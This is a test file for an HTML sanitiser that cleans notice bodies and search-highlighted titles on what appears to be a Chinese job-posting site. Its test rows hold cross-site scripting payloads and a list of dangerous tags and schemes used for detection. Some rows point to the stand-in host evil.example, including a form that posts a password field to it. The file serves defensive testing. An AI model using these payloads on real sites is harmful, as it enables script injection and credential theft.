// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { sanitize } from './sanitize'

/** Parses sanitised HTML the way the renderer will draw it. */
function draw(html: string): HTMLElement {
  // Parsing the sanitised string a second time matters for mis-nested markup: what counts is the
  // tree a browser builds from the output, not how the string reads.
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

/** Everything in a drawn fragment that could run, load or submit something. */
function dangers(box: HTMLElement): string[] {
  // Offenders are collected by name rather than counted, so a failed comparison with the empty
  // list shows which tag or attribute got through.
  const found: string[] = []
  for (const el of box.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    if (
      [
        'script',
        'iframe',
        'object',
        'embed',
        'form',
        'input',
        'style',
        'svg',
        'math',
        'frame',
        'link',
        'meta',
        'base',
      ].includes(tag)
    )
      found.push(tag)
    for (const attr of el.attributes) {
      // The parser has already decoded entities here, so `&#106;avascript:` is compared as
      // `javascript:`. Trimming and lower-casing let ` JaVaScRiPt:` match the same anchored
      // pattern.
      const value = attr.value.trim().toLowerCase()
      if (attr.name.startsWith('on')) found.push(`${tag}[${attr.name}]`)
      // Of the `data:` addresses only `data:text` is reported, because embedded pictures
      // (`data:image/…`) are allowed content.
      if (
        ['href', 'src', 'action', 'formaction', 'xlink:href', 'poster'].includes(attr.name) &&
        /^(javascript|vbscript|data:text)/.test(value)
      )
        found.push(`${tag}[${attr.name}=${value}]`)
      if (attr.name === 'style' && /url\(|expression|@import/.test(value)) found.push(`${tag}[style]`)
    }
  }
  return found
}

describe('a hostile notice body', () => {
  // Each row is a name for the test title and the HTML to sanitise; all rows go through the same
  // two checks, so a new case needs only a new row.
  it.each([
    ['a script', '<p>招考</p><script>alert(1)</script>'],
    ['an onerror picture', '<img src="x.png" onerror="alert(1)">'],
    ['an event handler on text', '<p onclick="alert(1)" onmouseover="alert(2)">招考</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>'],
    ['a javascript: link with spaces and case', '<a href=" JaVaScRiPt:alert(1)">点我</a>'],
    ['an entity-encoded javascript: link', '<a href="&#106;avascript:alert(1)">点我</a>'],
    ['a data: page link', '<a href="data:text/html,<script>alert(1)</script>">点我</a>'],
    ['an iframe', '<iframe src="https://evil.example/"></iframe>'],
    ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">'],
    ['a style element with @import', '<style>@import url(https://evil.example/x.css)</style><p>正文</p>'],
    ['a style that loads a picture', '<p style="background:url(https://evil.example/track.gif)">正文</p>'],
    ['a style with a CSS expression', '<p style="width:expression(alert(1))">正文</p>'],
    [
      'a style hiding url behind an escape',
      '<p style="background:u\\72l(https://evil.example/t.gif)">正文</p>',
    ],
    ['an svg with a script', '<svg><script>alert(1)</script><circle r="4"/></svg>'],
    ['an svg onload', '<svg onload="alert(1)"></svg>'],
    [
      'an svg animate that sets a link',
      '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text>x</text></a></svg>',
    ],
    ['a math element trick', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    [
      'a form with an input',
      '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>',
    ],
    ['a formaction button', '<button formaction="javascript:alert(1)">提交</button>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
    ['a base element', '<base href="https://evil.example/"><a href="/x">x</a>'],
    ['a javascript: picture', '<img src="javascript:alert(1)">'],
    [
      'a javascript: image-map area',
      '<img src="a.png" usemap="#m"><map name="m"><area href="javascript:alert(1)"></map>',
    ],
    ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css"><p>正文</p>'],
    [
      'a video with a javascript: poster',
      '<video poster="javascript:alert(1)" src="javascript:alert(2)"></video>',
    ],
    ['a mis-nested comment', '<!--<img src="--><img src=x onerror=alert(1)//">'],
  ])('renders %s harmless', (_name, html) => {
    const box = draw(sanitize(html))
    expect(dangers(box)).toEqual([])
    // This looks at the text as well as the markup: a script's tag being removed is not enough if
    // its source is left behind as readable words, and a form's address must not survive in any
    // attribute.
    expect(box.innerHTML).not.toMatch(/alert\(|evil\.example\/steal/)
  })

  it('drops picture sets and link targets, which would load or open outside the renderer', () => {
    const box = draw(
      sanitize(
        '<img src="a.png" srcset="https://evil.example/t.gif 2x"><a href="https://x.cn" target="_top">x</a>',
      ),
    )
    expect(box.querySelector('img')?.hasAttribute('srcset')).toBe(false)
    expect(box.querySelector('a')?.hasAttribute('target')).toBe(false)
    // The input carries no `rel`, so the sanitiser has to add it to the link by itself.
    expect(box.querySelector('a')?.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it('keeps the text of a link without a web address, and drops only its address', () => {
    const link = draw(sanitize('<a href="javascript:alert(1)">附件下载</a>')).querySelector('a')
    // The element has to survive along with its words: were the link removed, `link?.textContent`
    // would be undefined and the comparison would fail.
    expect(link?.textContent).toBe('附件下载')
    expect(link?.hasAttribute('href')).toBe(false)
  })

  // The second value says whether `href` survives. A path on the same site stays, but
  // `//other.example/page` goes although it also starts with a slash, because it names another
  // host. The tab inside `java\tscript:` matters since browsers strip tabs from an address before
  // reading its scheme, and `HTTP:` shows that the scheme's case must not count.
  it.each([
    ['mailto:hr@example.cn', false],
    ['ftp://files.example.cn/a.zip', false],
    ['/relative/page.html', true],
    ['//other.example/page', false],
    ['java\tscript:alert(1)', false],
    ['https://www.example.gov.cn/a.pdf', true],
    ['HTTP://www.example.gov.cn/', true],
  ])('keeps the address of a link or image-map area to %s: %s', (href, kept) => {
    // The same address is put on a link and on an image-map area, so the two cannot come to follow
    // different rules unnoticed.
    const box = draw(sanitize(`<a href="${href}">x</a><map name="m"><area href="${href}"></map>`))
    expect(box.querySelector('a')?.hasAttribute('href')).toBe(kept)
    expect(box.querySelector('area')?.hasAttribute('href')).toBe(kept)
  })

  // The two `data:` rows differ in media type, so the decision cannot rest on the scheme alone: a
  // PNG is kept, an HTML page is not.
  it.each([
    ['https://img.example.cn/a.png', true],
    ['/files/a.png', true],
    ['data:image/png;base64,iVBORw0KGgo=', true],
    ['data:text/html;base64,PHNjcmlwdD4=', false],
    ['vbscript:msgbox(1)', false],
  ])('keeps a picture source %s: %s', (src, kept) => {
    const img = draw(sanitize(`<img src="${src}">`)).querySelector('img')
    // A refused source must cost the picture only its `src`: if the whole element were dropped,
    // the optional call would give undefined, which is not the expected false.
    expect(img?.hasAttribute('src')).toBe(kept)
  })
})

describe('a realistic notice body', () => {
  const body = `
    <div class="TRS_Editor"><p style="text-align:center;font-size:16px"><strong>2026年某市事业单位公开招聘工作人员公告</strong></p>
    <p style="text-indent:2em">根据有关规定，现将招聘事项公告如下：</p>
    <table border="1" cellspacing="0" style="border-collapse:collapse;width:100%">
      <thead><tr><th>岗位代码</th><th>岗位名称</th><th colspan="2">招聘人数</th></tr></thead>
      <tbody><tr><td>A01</td><td>综合管理</td><td rowspan="1">2</td><td>人</td></tr></tbody>
    </table>
    <div style="clear:both;height:1px"></div><img src="https://www.example.gov.cn/pic/1.jpg" width="600" alt="报名流程">
    <div style="clear:both;height:1px"></div><img src="/pic/2.png">
    <p>附件：<a href="https://www.example.gov.cn/files/岗位表.xlsx">岗位表.xlsx</a></p></div>`

  it('keeps the table, the pictures, the layout styles and the attachment link', () => {
    const box = draw(sanitize(body))
    // One row comes from the head and one from the body of the table, so losing either section
    // shows up in the count.
    expect(box.querySelectorAll('table tr')).toHaveLength(2)
    expect(box.querySelector('th[colspan="2"]')?.textContent).toBe('招聘人数')
    expect(box.querySelector('table')?.getAttribute('style')).toContain('border-collapse')
    const pictures = [...box.querySelectorAll('img')]
    // `getAttribute` gives the address as written; the `src` property would resolve `/pic/2.png`
    // against the document and hide a change made by the sanitiser.
    expect(pictures.map((img) => img.getAttribute('src'))).toEqual([
      'https://www.example.gov.cn/pic/1.jpg',
      '/pic/2.png',
    ])
    // Neither picture in the body has a `loading` attribute, so the value found here is one the
    // sanitiser added.
    expect(pictures.every((img) => img.getAttribute('loading') === 'lazy')).toBe(true)
    // The selector compares the whole attribute text, so a permitted style has to come out
    // unchanged: rewritten with spaces, as `clear: both; height: 1px;`, it would match nothing.
    expect(box.querySelectorAll('div[style="clear:both;height:1px"]')).toHaveLength(2)
    // The Chinese file name must stay as written, not percent-encoded.
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://www.example.gov.cn/files/岗位表.xlsx')
    expect(box.textContent).toContain('根据有关规定')
  })
})

describe('a highlighted title', () => {
  it('keeps only the coloured spans the server puts around matched words', () => {
    const html = '2026年<span style="color:#3B5AFD">教师</span>招聘 &amp; 公告'
    // Identity is the point: `&amp;` may be neither decoded nor escaped twice, and the colour may
    // not be rewritten, for example to `rgb(59, 90, 253)`.
    expect(sanitize(html, 'highlight')).toBe(html)
  })

  // The rows cover two outcomes: a link or bold tag is unwrapped around its word, while a script
  // goes together with its content. A span may stay, but without its handler or its
  // picture-loading style.
  it.each([
    ['a script', '教师<script>alert(1)</script>'],
    ['a picture with onerror', '<img src=x onerror=alert(1)>教师'],
    ['a link', '<a href="https://x.example">教师</a>'],
    ['a span that loads a picture', '<span style="background:url(https://x.example/t.gif)">教师</span>'],
    ['a span with a handler', '<span style="color:#3B5AFD" onclick="alert(1)">教师</span>'],
    ['bold text', '<b>教师</b>'],
  ])('drops %s and keeps the words', (_name, html) => {
    const box = draw(sanitize(html, 'highlight'))
    // This check has to stand beside the next one, because `every` is true for an empty list and
    // output with nothing left in it would satisfy that one.
    expect(box.textContent).toContain('教师')
    expect([...box.querySelectorAll('*')].every((el) => el.tagName === 'SPAN')).toBe(true)
    expect(box.innerHTML).not.toMatch(/onclick|url\(|href|alert/)
  })
})
